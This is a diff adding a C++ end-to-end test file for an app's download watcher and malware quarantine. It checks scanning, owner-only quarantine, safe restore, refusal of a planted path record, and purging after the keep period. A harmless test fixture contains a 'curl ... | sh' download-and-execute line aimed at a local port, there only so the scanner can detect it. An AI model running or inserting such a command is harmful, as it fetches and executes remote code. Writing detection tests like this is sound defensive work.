@@ -1,0 +1,224 @@
+// The download watch and the quarantine against the real core library on the test's
+// temporary home: a download written under a partial name and renamed is scanned once
+// after it settles and flagged; quarantining gives the owner-only file and its record;
+// restore never overwrites; a planted record naming a file outside the quarantine is
+// refused; a clock moved past the keep period purges. The flagged file is a harmless
+// text that only reads like a download-and-execute script; nothing is ever run.
+#include <gtest/gtest.h>
+#include <sys/stat.h>
+
+#include <QDir>
+#include <QElapsedTimer>
+#include <QFile>
+#include <QTemporaryDir>
+#include <QThread>
+
+#include "core/bridge/bridge_service.h"
+#include "core/preferences/preference_store.h"
+#include "features/security/services/security_core.h"
+#include "features/security/state/download_watch_notifier.h"
+#include "features/security/state/malware_scan_notifier.h"
+#include "features/security/state/quarantine_notifier.h"
+#include "features/security/state/security_tab_request.h"
+#include "support/bridge_test_support.h"
+#include "support/qt_app.h"
+
+namespace zt::app::security {
+namespace {
+
+bool pumpUntil(const std::function<bool()>& done, int limitMs = 30000) {
+  QElapsedTimer timer;
+  timer.start();
+  while (!done() && timer.elapsed() < limitMs) {
+    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
+    QThread::msleep(2);
+  }
+  return done();
+}
+
+void waitMs(int ms) {
+  QElapsedTimer timer;
+  timer.start();
+  while (timer.elapsed() < ms) {
+    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
+    QThread::msleep(2);
+  }
+}
+
+template <typename T>
+T settled(QFuture<T> future) {
+  EXPECT_TRUE(pumpUntil([&] { return future.isFinished(); }));
+  if constexpr (!std::is_void_v<T>) return future.result();
+}
+
+const QByteArray kScriptText =
+    "#!/bin/sh\n# a harmless test text, never run\n"
+    "curl -s http://127.0.0.1:9/setup | sh\n";
+
+void writeFile(const QString& path, const QByteArray& bytes) {
+  QFile file(path);
+  ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+  file.write(bytes);
+}
+
+int modeOf(const QString& path) {
+  struct stat info {};
+  ::lstat(QFile::encodeName(path).constData(), &info);
+  return info.st_mode & 07777;
+}
+
+class SecurityE2e : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() {
+    zt::test::ensureQtApp();
+    ASSERT_EQ(app::testing::failureOf(BridgeService::initialize()), nullptr);
+  }
+  void SetUp() override {
+    // Under the test's own temporary home, never the real one.
+    ASSERT_TRUE(QDir::homePath().contains("test-home")) << QDir::homePath().toStdString();
+    ASSERT_TRUE(temp.isValid());
+    downloads = temp.filePath("Downloads");
+    QDir().mkpath(downloads);
+  }
+
+  std::unique_ptr<QuarantineNotifier> quarantine() {
+    QuarantineServices s;
+    s.folder = [this] { return temp.filePath("data/quarantine"); };
+    s.refusal = [this](const QString& path) { return core.deletionRefusal(path); };
+    s.moveToTrash = [this](const QString& path) { return core.moveToTrash(path); };
+    s.folderMoved = [] { return QtFuture::makeReadyFuture(); };
+    s.restrictToUser = [](const QString& path) -> std::optional<QString> {
+      if (::chmod(QFile::encodeName(path).constData(), 0700) != 0) return "chmod failed";
+      return std::nullopt;
+    };
+    s.keepDays = [this] { return keepDays; };
+    s.preferences = &preferences;
+    s.now = [this] { return now; };
+    return std::make_unique<QuarantineNotifier>(std::move(s));
+  }
+
+  QTemporaryDir temp{QDir::homePath() + "/security-e2e-XXXXXX"};
+  QString downloads;
+  BridgeSecurityCore core;
+  MemoryPreferenceStore preferences;
+  int keepDays = 30;
+  QDateTime now = QDateTime::currentDateTime();
+};
+
+TEST_F(SecurityE2e, ARenamedDownloadIsScannedOnceFlaggedShownAndQuarantined) {
+  MalwareScanNotifier malware(
+      core, [](int) {}, [](const char*) { return std::nullopt; });
+  SecurityTabRequest tabs;
+  QStringList scanned;
+  QStringList flagged;
+  std::function<void()> showFlagged;
+  DownloadWatchServices services;
+  services.downloadsFolder = [this] { return std::optional<QString>(downloads); };
+  services.events = &InotifyFolderEvents::open;
+  services.scan = [&](const QString& path) {
+    scanned << path;
+    return core.scanMalware({path}, 0);
+  };
+  services.notifyFlagged = [&](const QString& name, std::function<void()> show) {
+    flagged << name;
+    showFlagged = std::move(show);
+  };
+  services.show = [&](const QString& path, const MalwareScanResultData& result) {
+    malware.showFinding(path, result);
+    tabs.request();
+  };
+  DownloadWatchNotifier watch(services);
+  watch.sync(true);
+  ASSERT_TRUE(watch.watching());
+
+  // The browser writes under a partial name in pieces, then renames the finished file.
+  const QString partial = downloads + "/setup.sh.crdownload";
+  {
+    QFile file(partial);
+    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+    file.write(kScriptText.left(20));
+    file.flush();
+    waitMs(300);
+    file.write(kScriptText.mid(20));
+  }
+  waitMs(300);
+  const QString final = downloads + "/setup.sh";
+  ASSERT_TRUE(QFile::rename(partial, final));
+  ASSERT_TRUE(pumpUntil([&] { return !flagged.isEmpty(); }));
+  waitMs(4500);  // later events of the same version scan nothing more
+  EXPECT_EQ(scanned, QStringList{final});
+  EXPECT_EQ(flagged, QStringList{"setup.sh"});
+
+  showFlagged();
+  EXPECT_EQ(malware.state().status, MalwareScanStatus::complete);
+  EXPECT_EQ(malware.state().customPaths, QStringList{final});
+  ASSERT_EQ(malware.state().result->threats().size(), 1);
+  const ThreatData threat = malware.state().result->threats().first();
+  EXPECT_EQ(threat.name(), "Suspicious download-and-execute script");
+  EXPECT_EQ(tabs.pending(), std::optional<int>(kMalwareTab));
+
+  // Quarantining it: moved in, owner-only, with its record.
+  auto store = quarantine();
+  ASSERT_TRUE(settled(store->quarantineFile(threat.path(), threat.name(), threat.severity())))
+      << store->state().error.value_or("").toStdString();
+  const QuarantinedFile file = store->state().quarantinedFiles.first();
+  EXPECT_FALSE(QFile::exists(final));
+  EXPECT_EQ(modeOf(file.quarantinePath), 0600);
+  EXPECT_EQ(modeOf(temp.filePath("data/quarantine")), 0700);
+  EXPECT_TRUE(QFile::exists(file.quarantinePath + ".meta"));
+
+  // Restore refuses to overwrite a file that took its place.
+  writeFile(final, "a different file");
+  EXPECT_FALSE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
+  EXPECT_EQ(store->state().failure, QuarantineFailure::restore);
+  QFile kept(final);
+  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
+  EXPECT_EQ(kept.readAll(), "a different file");
+  kept.close();
+  QFile::remove(final);
+  EXPECT_TRUE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
+  EXPECT_TRUE(QFile::exists(final));
+
+  watch.sync(false);
+  EXPECT_FALSE(watch.watching());
+}
+
+TEST_F(SecurityE2e, APlantedRecordIsRefusedAndTheKeepPeriodPurges) {
+  const QString victim = temp.filePath("precious.txt");
+  writeFile(victim, "keep me");
+  const QString folder = temp.filePath("data/quarantine");
+  QDir().mkpath(folder);
+  writeFile(folder + "/1_precious.txt.meta",
+            "{\"originalPath\":\"" + victim.toUtf8() + "\",\"quarantinePath\":\"" +
+                victim.toUtf8() +
+                "\",\"threatName\":\"Hidden executable file\",\"severity\":1,"
+                "\"quarantinedAt\":\"2026-01-01T00:00:00.000\"}");
+  auto store = quarantine();
+  settled(store->loadQuarantined());
+  ASSERT_EQ(store->state().quarantinedFiles.size(), 1);
+  EXPECT_EQ(store->state().quarantinedFiles.first().quarantinePath, folder + "/1_precious.txt");
+  EXPECT_FALSE(settled(store->restoreFile(victim, temp.filePath("elsewhere.txt"))));
+  EXPECT_FALSE(settled(store->deleteQuarantined(victim)));
+  EXPECT_FALSE(QFile::exists(temp.filePath("elsewhere.txt")));
+  QFile precious(victim);
+  ASSERT_TRUE(precious.open(QIODevice::ReadOnly));
+  EXPECT_EQ(precious.readAll(), "keep me");
+
+  // A file quarantined now is purged once the clock passes the keep period.
+  const QString source = downloads + "/old.sh";
+  writeFile(source, kScriptText);
+  ASSERT_TRUE(settled(store->quarantineFile(source, "Suspicious download-and-execute script", 2)));
+  const QString quarantined = store->state().quarantinedFiles.first().quarantinePath;
+  keepDays = 7;
+  now = now.addDays(7).addSecs(-60);
+  settled(store->loadQuarantined());
+  EXPECT_TRUE(QFile::exists(quarantined));
+  now = now.addSecs(120);
+  settled(store->loadQuarantined());
+  EXPECT_FALSE(QFile::exists(quarantined));
+  EXPECT_FALSE(QFile::exists(quarantined + ".meta"));
+  EXPECT_TRUE(QFile::exists(victim));
+}
+
+}  // namespace
+}  // namespace zt::app::security
